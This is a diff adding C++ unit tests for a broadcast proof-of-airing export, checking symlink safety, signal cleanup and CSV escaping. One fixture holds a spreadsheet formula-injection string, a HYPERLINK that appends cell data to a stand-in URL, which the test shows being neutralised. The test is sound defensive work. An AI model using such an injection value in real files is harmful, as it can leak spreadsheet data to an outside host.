@@ -1,8 +1,10 @@
 #include "proof/Comprovante.h"
 
 #include "audit/TabelaRelIrradiacao.h"
+#include "common/EmAndamento.h"
 #include "common/TMemTable.h"
 #include "proof/ListaSha256.h"
+#include "proof/NomeComprovante.h"
 
 #include "support/Mp3Fixture.h"
 
@@ -334,6 +336,66 @@ TEST(ComprovantePeriodoDaCobertura, WholeDaysUpToTheMomentOfTheProof)
         EXPECT_EQ(inicio, utc(de, QTime(0, 0)));
         EXPECT_EQ(fim, c.fim) << c.geradoEm.toString().toStdString();
     }
+}
+
+// Dangling links in the folder named like the proof's four files: the run
+// takes the next stem and writes nothing where they point.
+TEST_F(ComprovanteTest, LinksNamedLikeTheProofAreNeverWrittenThrough)
+{
+    std::unique_ptr<TMemTable> t(R::novaTabela());
+    preencher(*t);
+    QTemporaryDir fora;
+    for (const QString &ext : comprovante::Extensoes)
+        ASSERT_TRUE(QFile::link(QDir(fora.path()).filePath("alvo" + ext),
+                                QDir(dir.path()).filePath(kRaiz + ext)));
+    const comprovante::TResultado r = gravar(*t);
+    EXPECT_EQ(r.raiz, kRaiz + "_02");
+    EXPECT_TRUE(r.falhas.isEmpty()) << r.falhas.join('\n').toStdString();
+    EXPECT_EQ(QDir(fora.path()).entryList(QDir::AllEntries | QDir::NoDotAndDotDot), QStringList());
+    for (const QString &ext : comprovante::Extensoes)
+        EXPECT_TRUE(QFileInfo(QDir(dir.path()).filePath(kRaiz + ext)).isSymLink());
+    EXPECT_TRUE(sha256::Conferir(QDir(dir.path()).filePath(kRaiz + "_02.sha256")).ok());
+}
+
+// SIGINT/SIGTERM while the proof is written (its handler calls
+// EncerrarEmAndamento): nothing of the proof stays, hidden or not, on any
+// file system (the temporary files are never O_TMPFILE ones).
+TEST_F(ComprovanteTest, ASignalWhileTheProofIsWrittenLeavesNothingOfIt)
+{
+    std::unique_ptr<TMemTable> t(R::novaTabela());
+    preencher(*t);
+    QStringList restantes;
+    comprovante::TCabecalho cab{kEmissora, "joão", "123", "", "Prova - ", {}, {}};
+    comprovante::GravarComprovante(*t, resultados, cab, dir.path(), [&](const QString &linha) {
+        if (!linha.endsWith(".pdf...") || !restantes.isEmpty())
+            return;
+        emandamento::EncerrarEmAndamento();
+        restantes =
+            QDir(dir.path())
+                .entryList(QDir::AllEntries | QDir::Hidden | QDir::System | QDir::NoDotAndDotDot);
+    });
+    EXPECT_EQ(restantes, QStringList{kClipe});
+}
+
+// Cells a spreadsheet would run (a client named =HYPERLINK(...), a break
+// =1+1) are text in the proof's CSV; a negative deviation stays a number.
+TEST_F(ComprovanteTest, FormulaCellsInTheCsvAreText)
+{
+    TMemTable t(R::campos());
+    preencher(t);
+    const QString link = QStringLiteral("=HYPERLINK(\"http://x/?d=\"&A2&F2,\"Ver comprovante\")");
+    for (int r = 0; r < t.count(); ++r)
+        t.setValor(r, R::CLI_NOME, link);
+    t.setValor(0, R::HOR_BREAK, "=1+1");
+    t.setValor(0, "AUDIO_SITUACAO", "Confirmado");
+    t.setValor(0, "AUDIO_DESVIO_MS", "-2400");
+    gravar(t);
+    const QStringList csv = ler(kRaiz + ".csv").split('\n');
+    EXPECT_TRUE(csv[1].startsWith("1,'=1+1,")) << csv[1].toStdString();
+    EXPECT_TRUE(csv[1].contains(",\"'=HYPERLINK(\"\"http://x/?d=\"\"&A2&F2,\"\"Ver "
+                                "comprovante\"\")\","))
+        << csv[1].toStdString();
+    EXPECT_TRUE(csv[1].contains(",Confirmado,,-2400,")) << csv[1].toStdString();
 }
 
 TEST_F(ComprovanteTest, NothingIsWrittenForATableWithoutRows)
